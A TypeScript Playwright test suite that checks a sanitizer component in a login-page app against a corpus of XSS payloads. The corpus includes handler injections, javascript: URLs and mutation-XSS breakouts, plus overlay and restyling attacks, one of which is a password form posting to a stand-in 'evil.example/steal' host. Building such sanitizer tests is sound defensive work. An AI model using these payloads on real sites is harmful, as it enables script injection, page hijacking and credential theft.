// Server HTML in a real browser: a corpus of script and restyling payloads drawn through SanitizedHtml over the
// login page. Nothing in them may run, and nothing outside the box may change (the app's root, the page's look,
// what a tap at any point outside the box would hit); links go to the launcher, never navigate the app.
import assert from 'node:assert/strict';
import { before, describe, it } from 'node:test';
import type { Page } from 'playwright-core';
import { type AppWindow, onRoute, openWithoutSession, phoneSuite } from '../support/app';

/**
 * The hooks and marks the tests keep on the page's window. The setup stores the grid of points and
 * the function that describes a hit, and each later inspection reads both.
 */
type StageWindow = AppWindow & {
  __appTest: { sanitizedHtml: { show(html: string): Promise<void>; remove(): Promise<void> } };
  __xss?: unknown;
  __baseline?: { x: number; y: number; hit: string }[];
  __hitAt?: (x: number, y: number) => string;
};

// every payload that could run sets the flag and opens an alert
const RUN = 'window.__xss=1;alert(1)';
/**
 * A script inside a frame has a window of its own, so frame payloads must set the flag on the
 * parent, where the inspection looks. Neither this string nor the one above holds spaces or
 * quotes, so both also fit into unquoted attributes.
 */
const PARENT_RUN = 'parent.__xss=1;parent.alert(1)';

/**
 * Pairs of a test name and its markup. The unclosed and wrongly nested tags are the point of
 * several entries, so tidying them would remove what they test.
 */
const SCRIPT_CORPUS: [string, string][] = [
  ['script element', `<p>a</p><script>${RUN}</script>`],
  ['image error handler', `<img src=x onerror="${RUN}">`],
  ['svg load handler', `<svg onload="${RUN}"><rect width=10 height=10></rect></svg>`],
  ['svg animation', `<svg><animate onbegin="${RUN}" attributeName=x dur=1s></animate></svg>`],
  ['svg script link', `<svg><a xlink:href="javascript:${RUN}"><text x=5 y=15>t</text></a></svg>`],
  ['details toggle', `<details open ontoggle="${RUN}"><summary>s</summary>d</details>`],
  ['media source error', `<video><source onerror="${RUN}"></video><audio src=x onerror="${RUN}"></audio>`],
  ['autofocus handler', `<input autofocus onfocus="${RUN}"><p tabindex=0 autofocus onfocus="${RUN}">f</p>`],
  ['marquee start', `<marquee onstart="${RUN}">m</marquee>`],
  ['body load', `<body onload="${RUN}">b</body>`],
  ['frame with a script address', `<iframe src="javascript:${PARENT_RUN}"></iframe>`],
  ['frame with its own page', `<iframe srcdoc="<script>${PARENT_RUN}</script>"></iframe>`],
  [
    'object and embed',
    `<object data="data:text/html,<script>${PARENT_RUN}</script>"></object><embed src="javascript:${RUN}">`,
  ],
  ['refresh to a script', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['base address', '<base href="javascript:/a/"><a href="x">x</a>'],
  ['template', `<template><img src=x onerror="${RUN}"></template>`],
  ['declarative shadow root', `<div><template shadowrootmode="open"><img src=x onerror="${RUN}"></template></div>`],
  ['noscript title breakout', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></p></noscript>`],
  ['svg style breakout', `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>"></a></style></svg>`],
  [
    'math and table',
    `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}></style></mglyph></table></mtext></math>`,
  ],
  ['nested forms', `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`],
  ['comment breakout', `<!--><img src=x onerror=${RUN}>-->`],
  ['cdata breakout', `<![CDATA[><img src=x onerror=${RUN}>]]>`],
  ['split script tag', `<scr<script>ipt>${RUN}</script>`],
  ['style with script url', `<p style="background:url(javascript:${RUN})">s</p>`],
];

/**
 * These entries carry no script. They are judged by what they could move, cover, restyle or fetch.
 */
const RESTYLE_CORPUS: [string, string][] = [
  ['style element hiding the app', '<p>x</p><style>#root{display:none!important}</style>'],
  [
    'style element restyling the page',
    '<style>html{filter:invert(1)}body{transform:scale(0)}*{visibility:hidden}</style>',
  ],
  ['style element in svg', '<svg><style>#root{display:none}</style></svg>'],
  ['style sheet link', '<link rel="stylesheet" href="https://css.evil.example/x.css"><p>l</p>'],
  ['full-screen overlay', '<div style="position:fixed;inset:0;z-index:2147483647;background:red">cover</div>'],
  [
    'overlay out of the box',
    '<div style="position:absolute;top:-160px;left:-24px;width:100vw;height:100vh;z-index:99;background:red">x</div>',
  ],
  ['sticky bar', '<div style="position:sticky;top:0;height:100vh;background:red">s</div>'],
  ['negative margin', '<div style="margin-top:-500px;margin-left:-200px;height:2000px;background:red">m</div>'],
  ['transform', '<p style="transform:translate(-100px,-200px) scale(30);background:red">big</p>'],
  ['outline and shadow', '<p style="outline:2000px solid red;box-shadow:0 0 0 2000px red">o</p>'],
  ['wide table', '<table width=4000 style="width:4000px;background:red"><tr><td>wide</td></tr></table>'],
  [
    'huge image',
    '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" style="position:fixed;inset:0;width:100vw;height:100vh">',
  ],
  [
    'svg canvas',
    '<svg width=5000 height=5000 style="position:fixed;top:0;left:0"><rect width=5000 height=5000 fill=red></rect></svg>',
  ],
  ['app root id', '<div id="root" style="display:none">r</div>'],
  ['dialog', '<dialog open style="position:fixed;inset:0">d</dialog>'],
  ['background image', '<span style="background-image:url(https://css.evil.example/a.png)">b</span>'],
  [
    'password form',
    '<form action="https://evil.example/steal" method=post><input type=password name=pw><button>Go</button></form>',
  ],
];

/**
 * A selector for elements that must not be left in the box. Harmful styles on permitted elements
 * are caught separately, through their computed position and the points outside.
 */
const FORBIDDEN_INSIDE =
  'style,script,form,input,button,select,textarea,iframe,object,embed,link,meta,base,svg,math,dialog';

async function show(page: Page, html: string): Promise<void> {
  // The promise returned inside the page is awaited by evaluate, so the pause below starts after
  // the markup has been drawn.
  await page.evaluate((h) => {
    const w = window as unknown as StageWindow;
    // Cleared before drawing, not after, so a handler that fires while the markup is being
    // inserted is still noticed.
    w.__xss = undefined;
    return w.__appTest.sanitizedHtml.show(h);
  }, html);
  // time for image errors, animations and refreshes to fire
  await page.waitForTimeout(150);
}

/** What outside the box can be seen to change, plus what the box holds that it must not. */
function inspect(page: Page) {
  // Runs in the page and sends back plain values, which can be compared with those of the setup.
  // The selector is passed in because the callback cannot see module constants.
  return page.evaluate((forbidden) => {
    const w = window as unknown as StageWindow;
    const box = document.querySelector('[data-testid="sanitized-html"]') as HTMLElement;
    const r = box.getBoundingClientRect();
    const root = document.getElementById('root') as HTMLElement;
    const rr = root.getBoundingClientRect();
    const rootStyle = getComputedStyle(root);
    const html = getComputedStyle(document.documentElement);
    const body = getComputedStyle(document.body);
    const changed: string[] = [];
    for (const { x, y, hit } of w.__baseline ?? []) {
      // Points under the box as it is now are skipped, since its content is meant to differ. The
      // left and top edges belong to the box, the right and bottom edges do not.
      if (x >= r.left && x < r.right && y >= r.top && y < r.bottom) continue;
      const now = w.__hitAt?.(x, y);
      if (now !== hit) changed.push(`${x},${y}: ${hit} -> ${now}`);
    }
    // The box is recorded by x and width alone, because its height follows its content. The root
    // is recorded whole, so content that pushes the app about shows up. At most five changed
    // points are returned, to keep a failure readable.
    return {
      ran: w.__xss ?? null,
      root: [rr.x, rr.y, rr.width, rr.height],
      rootShown: [rootStyle.display !== 'none', rootStyle.visibility, rootStyle.opacity],
      look: [html.filter, html.transform, body.transform, body.visibility, body.filter],
      boxPlace: [r.x, r.width],
      changed: changed.slice(0, 5),
      positioned: [...box.querySelectorAll('*')]
        .filter((e) => {
          // The computed style is what counts, so a position is found whether it came from an
          // attribute or a style sheet.
          const s = getComputedStyle(e);
          // drawn elements only (a video's sources are not)
          return e.getClientRects().length > 0 && s.position !== 'static';
        })
        .map((e) => e.tagName),
      forbidden: [...box.querySelectorAll(forbidden)].map((e) => e.tagName),
      title: document.title,
      url: location.href,
    };
  }, FORBIDDEN_INSIDE);
}

describe('server HTML in Chromium', () => {
  const suite = phoneSuite();
  // The two lists are filled by listeners that stay on for the whole suite and are emptied by each
  // check.
  const dialogs: string[] = [];
  const outsideRequests: string[] = [];
  let baseline: Awaited<ReturnType<typeof inspect>>;

  before(async () => {
    const { page, context } = suite.phone;
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      // With a listener attached, Playwright leaves the dialog to it, and an alert left open would
      // block the page and each step after it.
      void d.dismiss();
    });
    // Addresses under .example are answered here, so no request for them leaves the machine. The
    // route is set on the context rather than the page, so it also serves the tabs that tapped
    // links open.
    await context.route(/\.example\//, (route) => {
      outsideRequests.push(route.request().url());
      void route.fulfill({ status: 200, contentType: 'text/html', body: '<p>outside</p>' });
    });
    await openWithoutSession(page);
    await onRoute(page, '/login');
    // Draws an empty box first, so that the box itself is already part of the starting state and
    // just its content changes later.
    await show(page, '');
    // what a tap on a grid of points over the whole screen hits with the box empty, once the page has settled;
    // an element is told by its kind, place and text, so a page drawn again the same way counts as unchanged
    await page.evaluate(async () => {
      // A font arriving late would shift the text, and the moved elements would later read as
      // changes made by a payload.
      await document.fonts.ready;
      await new Promise((r) => setTimeout(r, 500));
      const w = window as unknown as StageWindow;
      // Describes a hit as, for example, "BUTTON 24,300,312,48 Sign in". Rounding hides shifts of
      // a fraction of a pixel, and 20 characters of text are enough to tell neighbours apart.
      w.__hitAt = (x, y) => {
        const e = document.elementFromPoint(x, y);
        if (e === null) return 'nothing';
        const r = e.getBoundingClientRect();
        return `${e.tagName} ${[r.x, r.y, r.width, r.height].map(Math.round).join(',')} ${e.textContent?.slice(0, 20)}`;
      };
      const points: { x: number; y: number; hit: string }[] = [];
      // The grid starts 2 px in and steps by 23 px: on a screen 360 px wide, x runs 2, 25, 48 and
      // so on up to 347, which makes 16 columns.
      for (let y = 2; y < innerHeight; y += 23) {
        for (let x = 2; x < innerWidth; x += 23) points.push({ x, y, hit: w.__hitAt(x, y) });
      }
      w.__baseline = points;
    });
    // Taken with the same function as the later checks, so both sides of each comparison have the
    // same form.
    baseline = await inspect(page);
  });

  // Shared by the payload, text style and link tests. The name goes into each message, which tells
  // which payload failed.
  const expectUnchanged = async (name: string) => {
    const { page } = suite.phone;
    const now = await inspect(page);
    // each check judges only what happened since the last one
    const fetched = outsideRequests.splice(0).filter((u) => u.includes('evil.example'));
    const alerts = dialogs.splice(0);
    assert.equal(now.ran, null, `${name}: a payload ran`);
    assert.deepEqual(now.changed, [], `${name}: something outside the box changed`);
    // Any position other than static counts, relative included, since even that could shift an
    // element out of its box.
    assert.deepEqual(now.positioned, [], `${name}: an element inside is positioned`);
    assert.deepEqual(now.forbidden, [], `${name}: a forbidden element is inside`);
    // These have no fixed right value, so they are compared with the starting state. The box's
    // place is among them: content that widens or moves the box fails even when nothing else
    // changes.
    for (const key of ['root', 'rootShown', 'look', 'boxPlace', 'title', 'url'] as const) {
      assert.deepEqual(now[key], baseline[key], `${name}: ${key} changed`);
    }
    // The route records each .example request, but the filter keeps those to evil.example. The
    // pages that the link tests open on school.example are therefore not counted against a
    // payload.
    assert.deepEqual(fetched, [], `${name}: fetched from the payload`);
    assert.deepEqual(alerts, [], `${name}: an alert opened`);
  };

  // The tests are registered while the suite is being described, one per entry, so an addition to
  // either list becomes a test by itself.
  for (const [name, html] of [...SCRIPT_CORPUS, ...RESTYLE_CORPUS]) {
    it(`${name}: nothing runs, nothing outside the box changes`, async () => {
      // The paragraphs on both sides surround the payload with ordinary content, so an unclosed
      // tag has something after it to act on.
      await show(suite.phone.page, `<p>before</p>${html}<p>after</p>`);
      await expectUnchanged(name);
    });
  }

  it('keeps the text styles a description may use, and bounds its sizes', async () => {
    const { page } = suite.phone;
    // The first paragraph mixes styles to keep with a position and offset to drop. The other three
    // ask for huge sizes in different units: pixels, viewport width and calc().
    await show(
      page,
      '<p style="color:rgb(200, 0, 0);background-color:rgb(255, 255, 0);text-align:center;font-weight:700;font-style:italic;text-decoration:underline;font-size:20px;position:relative;top:-300px">kept</p>' +
        '<p style="font-size:99999px">huge</p><p style="font-size:100vw">wide</p><p style="font-size:calc(1px * 9999)">calc</p>',
    );
    // Computed values are read because the browser turns each size into pixels, which makes 100vw
    // and calc() comparable with a plain limit.
    const styles = await page.evaluate(() =>
      [...document.querySelectorAll('[data-testid="sanitized-html"] p')].map((p) => {
        const s = getComputedStyle(p);
        return [
          p.textContent,
          s.color,
          s.backgroundColor,
          s.textAlign,
          s.fontWeight,
          s.fontStyle,
          s.textDecorationLine,
          s.fontSize,
          s.position,
          s.top,
        ];
      }),
    );
    // Color through size must come through as written, while "static" and "auto" show that the
    // position and the offset of -300px were dropped.
    assert.deepEqual(styles[0], [
      'kept',
      'rgb(200, 0, 0)',
      'rgb(255, 255, 0)',
      'center',
      '700',
      'italic',
      'underline',
      '20px',
      'static',
      'auto',
    ]);
    // Index 7 is the font size, so "48px" is read as 48 and passes; 100vw left alone on a screen
    // 360 px wide would give 360 and fail.
    for (const s of styles.slice(1)) assert.ok(Number.parseFloat(String(s[7])) <= 48, `${s[0]} is ${s[7]}`);
    await expectUnchanged('text styles');
  });

  describe('links', () => {
    // Draws the markup and taps its first link, then pauses so that a new tab or a change of page
    // has time to happen before the caller looks.
    const tap = async (html: string) => {
      const { page } = suite.phone;
      await show(page, html);
      await page.locator('[data-testid="sanitized-html"] a').first().tap();
      await page.waitForTimeout(300);
    };

    for (const address of [
      'https://school.example/notice?id=5',
      'http://school.example/plain',
      'HTTPS://SCHOOL.EXAMPLE/Upper',
    ]) {
      it(`${address} opens outside the app, which stays on its page`, async () => {
        const { page, context } = suite.phone;
        // The wait starts before the tap and is awaited after it; started later, it could miss a
        // tab that opens at once.
        const popup = context.waitForEvent('page', { timeout: 5000 });
        await tap(`<p>See <a href="${address}"><b>the notice</b></a></p>`);
        const opened = await popup;
        await opened.waitForLoadState();
        assert.equal(opened.url(), new URL(address).href);
        await opened.close();
        assert.equal(await page.evaluate(() => (window as unknown as AppWindow).__appTest.currentRoute()), '/login');
        await expectUnchanged(address);
      });
    }

    // Script addresses, paths within the app, a bare fragment and a data address. In the second
    // one the entity is a tab, which browsers drop from an address, so it would still be read as a
    // script.
    for (const address of [
      'javascript:window.__xss=1',
      'jav&#x09;ascript:window.__xss=1',
      '/intro',
      '#top',
      'data:text/html,x',
    ]) {
      it(`${address} does nothing when tapped`, async () => {
        const { page, context } = suite.phone;
        // Counted before the tap, so that a tab opened by the link shows up as a difference.
        const pagesBefore = context.pages().length;
        await tap(`<a href="${address}">tap me</a>`);
        assert.equal(context.pages().length, pagesBefore);
        // The route is asked of the app itself, and the check below compares the browser's address
        // too, so a change in either is noticed.
        assert.equal(await page.evaluate(() => (window as unknown as AppWindow).__appTest.currentRoute()), '/login');
        await expectUnchanged(address);
      });
    }
  });

  // Comes last because the list gathers errors over the whole suite; placed earlier, it would miss
  // those of the tests after it.
  it('reported no uncaught error', () => {
    assert.deepEqual(suite.phone.errors, []);
  });
});
